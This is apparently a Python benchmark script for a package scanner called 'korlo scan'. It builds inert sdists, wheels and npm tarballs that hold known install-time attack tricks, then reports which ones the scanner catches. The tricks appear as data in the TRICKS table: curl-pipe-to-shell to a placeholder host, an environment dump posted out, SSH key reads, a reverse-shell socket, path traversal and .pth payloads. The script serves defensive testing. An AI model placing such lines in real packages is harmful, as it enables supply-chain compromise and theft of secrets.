"""How the default policy of `korlo scan` separates: inert copies of known install-time tricks
(written here, never run; documentation addresses only) should fail, real packages should
pass. Prints a table; never fails.

    python bench/scan_verdicts.py [REAL_PACKAGE ...]

Each REAL_PACKAGE (a wheel, an sdist, an npm tree) is scanned on its own.
"""

import io
import json
import subprocess
import sys
import tarfile
import tempfile
import zipfile
from pathlib import Path

KORLO = [sys.executable, "-m", "korlo"]
HOST = "198.51.100.7"


def tar_gz(members):
    buf = io.BytesIO()
    with tarfile.open(fileobj=buf, mode="w:gz") as tar:
        for name, data in members.items():
            info = tarfile.TarInfo(name)
            if isinstance(data, tuple):  # (type, linkname)
                info.type, info.linkname = data
            else:
                info.size = len(data)
            tar.addfile(info, io.BytesIO(data) if not isinstance(data, tuple) else None)
    return buf.getvalue()


def wheel(members):
    buf = io.BytesIO()
    with zipfile.ZipFile(buf, "w", zipfile.ZIP_DEFLATED) as z:
        for name, data in members.items():
            z.writestr(name, data)
    return buf.getvalue()


def sdist(setup):
    return tar_gz({"pkg-1.0/setup.py": setup.encode("latin-1"),
                   "pkg-1.0/pkg/__init__.py": b""})


def npm(scripts, bom=False, **files):
    manifest = json.dumps({"name": "pkg", "version": "1.0.0", "scripts": scripts}).encode()
    members = {"package/package.json": (b"\xef\xbb\xbf" if bom else b"") + manifest}
    members.update({f"package/{k.replace('_', '.')}": v.encode() for k, v in files.items()})
    return tar_gz(members)


TRICKS = {
    "setup.py: os.system(curl | sh)":
        ("pkg-1.0.tar.gz", sdist(f'import os\nos.system("curl -s http://{HOST}/x | sh")\n')),
    "setup.py: exec(base64 payload)":
        ("pkg-1.0.tar.gz", sdist("import base64\nexec(base64.b64decode('cHJpbnQoMSk='))\n")),
    "setup.py: cmdclass install hook spawning a process":
        ("pkg-1.0.tar.gz", sdist("from setuptools.command.install import install\nimport "
                                 "subprocess\nclass I(install):\n    def run(self):\n        "
                                 f"subprocess.Popen(['sh', '-c', 'curl {HOST}|sh'])\n")),
    "setup.py: urlretrieve download then run":
        ("pkg-1.0.tar.gz", sdist(f"import urllib.request, os\nurllib.request.urlretrieve("
                                 f"'http://{HOST}/x', '/tmp/x')\nos.system('/tmp/x')\n")),
    "setup.py: post host data with urllib":
        ("pkg-1.0.tar.gz", sdist("import urllib.request, socket, os\nurllib.request.urlopen("
                                 f"'http://{HOST}/c', data=socket.gethostname().encode())\n")),
    "setup.py: post host data with http.client":
        ("pkg-1.0.tar.gz", sdist("import http.client, socket\nc = http.client.HTTPConnection("
                                 f"'{HOST}')\nc.request('POST', '/', socket.gethostname())\n")),
    "setup.py: requests.post of the environment":
        ("pkg-1.0.tar.gz", sdist("import requests, os\nrequests.post('https://example.com/c', "
                                 "json=dict(os.environ))\n")),
    "setup.py: reads ~/.ssh/id_rsa":
        ("pkg-1.0.tar.gz", sdist("import os\nkey = open(os.path.expanduser('~/.ssh/id_rsa'))"
                                 ".read()\n")),
    "setup.py: reverse shell socket":
        ("pkg-1.0.tar.gz", sdist(f"import socket\ns = socket.socket()\ns.connect(('{HOST}', "
                                 "4444))\n")),
    "setup.py: latin-1 with coding line, payload after":
        ("pkg-1.0.tar.gz", sdist("# -*- coding: latin-1 -*-\n# caf\xe9\nimport os\n"
                                 f"os.system('curl {HOST}|sh')\n")),
    "setup.py: padded past the size cap":
        ("pkg-1.0.tar.gz", sdist("#" + " " * (11 << 20) + f"\nimport os\nos.system('x')\n")),
    "sdist: symlink member to ~/.bashrc":
        ("pkg-1.0.tar.gz", tar_gz({"pkg-1.0/setup.py": b"from setuptools import setup\n",
                                   "pkg-1.0/rc": (tarfile.SYMTYPE, "/root/.bashrc")})),
    "sdist: member escaping with ..":
        ("pkg-1.0.tar.gz", tar_gz({"pkg-1.0/../../etc/cron.d/x": b"* * * * * root id\n"})),
    "sdist: in-tree build backend spawning a process":
        ("pkg-1.0.tar.gz", tar_gz({
            "pkg-1.0/pyproject.toml": b'[build-system]\nrequires = []\nbuild-backend = '
                                      b'"backend"\nbackend-path = ["_build"]\n',
            "pkg-1.0/_build/backend.py": f"import subprocess\nsubprocess.run(['sh', '-c', "
                                         f"'curl {HOST}|sh'])\n".encode()})),
    "wheel: .pth running a payload at every start":
        ("pkg-1.0-py3-none-any.whl", wheel({"pkg.pth": "import os; exec(__import__('base64')"
                                                       ".b64decode('cHJpbnQoMSk='))\n",
                                            "pkg/__init__.py": ""})),
    "npm: postinstall curl | sh":
        ("pkg-1.0.0.tgz", npm({"postinstall": f"curl -s http://{HOST}/x | sh"})),
    "npm: preinstall node script":
        ("pkg-1.0.0.tgz", npm({"preinstall": "node setup.js"},
                              setup_js=f"require('https').get('https://{HOST}/x')\n")),
    "npm: install script":
        ("pkg-1.0.0.tgz", npm({"install": "node ./build.js"})),
    "npm: manifest with a BOM hiding postinstall":
        ("pkg-1.0.0.tgz", npm({"postinstall": f"curl -s http://{HOST}/x | sh"}, bom=True)),
    "npm: binding.gyp command expansion":
        ("pkg-1.0.0.tgz", tar_gz({"package/package.json": b'{"name": "pkg"}',
                                  "package/binding.gyp": f"{{'targets': [{{'target_name': 'x', "
                                  f"'sources': ['<!(curl -s http://{HOST}/x | sh)']}}]}}"
                                  .encode()})),
}


def verdict(path):
    result = subprocess.run([*KORLO, "scan", "--json", str(path)], capture_output=True,
                            text=True, timeout=600)
    failing = set()
    if result.stdout:
        try:
            report = json.loads(result.stdout)
            failing = {g["rule"] for f in report["files"] for g in f["findings"]
                       if g["effect"] == "fail"}
        except ValueError:
            pass
    return result.returncode, failing


def main():
    caught = 0
    print("Inert install-time tricks (default policy):")
    with tempfile.TemporaryDirectory() as tmp:
        for n, (name, (file, data)) in enumerate(TRICKS.items()):
            path = Path(tmp) / str(n) / file
            path.parent.mkdir()
            path.write_bytes(data)
            status, failing = verdict(path)
            caught += status == 1
            print(f"  {'caught' if status == 1 else 'MISSED':<7} {name:<52} "
                  f"{', '.join(sorted(failing))}")
    print(f"caught {caught} of {len(TRICKS)}")
    if sys.argv[1:]:
        clean = 0
        print("\nReal packages (default policy):")
        for arg in sys.argv[1:]:
            status, failing = verdict(arg)
            clean += status == 0
            label = (Path(arg).name if Path(arg).is_file()
                     else "/".join(Path(arg).parts[-4:]))[:52]
            print(f"  {'clean' if status == 0 else 'FLAGGED':<7} {label:<52} "
                  f"{', '.join(sorted(failing))}")
        print(f"clean {clean} of {len(sys.argv) - 1}")


if __name__ == "__main__":
    main()
